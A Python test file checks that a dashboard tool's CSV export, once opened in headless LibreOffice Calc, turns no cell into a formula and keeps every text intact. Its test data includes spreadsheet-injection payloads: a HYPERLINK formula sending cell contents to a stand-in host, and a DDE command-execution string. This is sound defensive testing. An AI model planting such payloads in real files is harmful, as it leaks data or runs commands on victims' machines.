#!/usr/bin/env python3
"""Opens the CSV of `dashboard_cards --format csv` in a real spreadsheet,
LibreOffice's Calc, headless: every text that a spreadsheet would run,
split or trim comes back as it was written (a guarded one with its leading
'), a cell of its own, and no cell is a formula. Texts that look like
numbers or dates are another matter: Calc reads those as numbers unless
told to take the column as text, as docs/cards.md says.

    csv_spreadsheet_tests.py PATH_TO_DASHBOARD_CARDS PATH_TO_SOFFICE
"""

import csv
import io
import json
import pathlib
import subprocess
import sys
import tempfile
import unittest
import xml.etree.ElementTree as ElementTree

PROGRAM = None
SOFFICE = None
NOW = "2026-03-01T12:00:00Z"

TABLE = "urn:oasis:names:tc:opendocument:xmlns:table:1.0"
OFFICE = "urn:oasis:names:tc:opendocument:xmlns:office:1.0"
TEXT = "urn:oasis:names:tc:opendocument:xmlns:text:1.0"

# Texts a spreadsheet would run as formulas, split into cells or rows, or
# read in another encoding, and some it should leave alone.
HOSTILE = ['=HYPERLINK("http://x.example/?"&A1,"Open")', "=1+1", "+1", "-2+3",
           "@SUM(A1:A2)", "\tTab first", "\rReturn first", "=cmd|' /C calc'!A0",
           "a,b", 'say "hi"', "two\nlines", "  blanks around  ", "a=b", "'quoted",
           "Zoë Ünal", "東京 花子", "\u0645\u062d\u0645\u062f", "👨‍👩‍👧 family", "e\u0301"]

# The options LibreOffice's CSV import takes: comma, double quote, UTF-8,
# from line 1.
CSV_FILTER = "CSV:44,34,76,1"


def line_breaks(text):
    """`text` as a spreadsheet cell holds it: a carriage return is a line
    break there, as a line feed is."""
    return text.replace("\r\n", "\n").replace("\r", "\n")


def cell_text(cell):
    """A cell's text as the spreadsheet holds it: its paragraphs joined by
    line feeds, with ODF's runs of blanks, tabs and breaks put back."""
    def walk(element):
        text = element.text or ""
        for child in element:
            tag = child.tag.split("}")[1]
            if tag == "s":
                text += " " * int(child.get(f"{{{TEXT}}}c", "1"))
            elif tag == "tab":
                text += "\t"
            elif tag == "line-break":
                text += "\n"
            else:
                text += walk(child)
            text += child.tail or ""
        return text
    return "\n".join(walk(p) for p in cell.findall(f"{{{TEXT}}}p"))


def opened(csv_file, folder):
    """Each row of the CSV file as LibreOffice opens it: (value type,
    formula, text) of each cell."""
    profile = pathlib.Path(folder) / "profile"
    subprocess.run([SOFFICE, "--headless", "--norestore", "--nologo",
                    f"-env:UserInstallation={profile.as_uri()}", f"--infilter={CSV_FILTER}",
                    "--convert-to", "fods", "--outdir", str(folder), str(csv_file)],
                   stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL, check=True, timeout=240)
    document = ElementTree.parse(pathlib.Path(folder) / (csv_file.stem + ".fods"))
    rows = []
    for row in document.iter(f"{{{TABLE}}}table-row"):
        cells = []
        for cell in row.findall(f"{{{TABLE}}}table-cell"):
            repeated = int(cell.get(f"{{{TABLE}}}number-columns-repeated", "1"))
            entry = (cell.get(f"{{{OFFICE}}}value-type"), cell.get(f"{{{TABLE}}}formula"),
                     cell_text(cell))
            cells += [entry] * min(repeated, 16)  # the sheet's empty rest, in short
        while cells and cells[-1] == (None, None, ""):
            cells.pop()
        if cells:
            rows.append(cells)
    return rows


class OpenedInLibreOffice(unittest.TestCase):
    def setUp(self):
        self.folder = tempfile.TemporaryDirectory()
        self.addCleanup(self.folder.cleanup)
        self.path = pathlib.Path(self.folder.name)

    def test_every_text_intact_and_no_formula(self):
        snapshots = [{"id": f"h-{i}", "customer_name": text, "items": [text, "Mug"],
                      "tracking_status": text}
                     for i, text in enumerate(HOSTILE)]
        (self.path / "snapshots.json").write_text(json.dumps(snapshots), encoding="utf-8")
        result = subprocess.run([PROGRAM, "--now", NOW, "-s", "shop", "--columns",
                                 "id,customer_name,items,status,attention",
                                 "-o", str(self.path / "cards.csv"),
                                 str(self.path / "snapshots.json")],
                                capture_output=True, timeout=60)
        self.assertEqual((result.returncode, result.stderr), (0, b""))
        written = (self.path / "cards.csv").read_text(encoding="utf-8")
        expected = list(csv.reader(io.StringIO(written, newline="")))
        rows = opened(self.path / "cards.csv", self.path)
        self.assertEqual(len(rows), len(HOSTILE) + 1)
        for written_row, row in zip(expected, rows):
            with self.subTest(row=written_row[0]):
                row += [(None, None, "")] * (len(written_row) - len(row))  # empty cells
                # Each cell a text, none a formula, each as the file holds it.
                self.assertEqual([(kind, formula) for kind, formula, _ in row],
                                 [("string" if text else None, None) for text in written_row])
                self.assertEqual([text for _, _, text in row], [line_breaks(text)
                                                                for text in written_row])
        # What the file holds is the text, with the one leading "'" of a
        # cell that begins like a formula.
        for text, row in zip(HOSTILE, rows[1:]):
            with self.subTest(text=text):
                guarded = ("'" if text[:1] in ("=", "+", "-", "@", "\t", "\r") else "") + text
                self.assertEqual(row[1][2], line_breaks(guarded))
                self.assertEqual(row[2][2], line_breaks(guarded + "; Mug"))

    def test_the_same_texts_unguarded_would_run(self):
        # Without the guard the spreadsheet runs these: what the guard is for.
        raw = self.path / "raw.csv"
        raw.write_bytes(b'a,b\r\n=1+1,"=HYPERLINK(""http://x.example"";""Open"")"\r\n')
        rows = opened(raw, self.path)
        self.assertEqual([formula is not None for _, formula, _ in rows[1]], [True, True])


if __name__ == "__main__":
    PROGRAM, SOFFICE = sys.argv[1], sys.argv[2]
    del sys.argv[1:]
    unittest.main(verbosity=2)
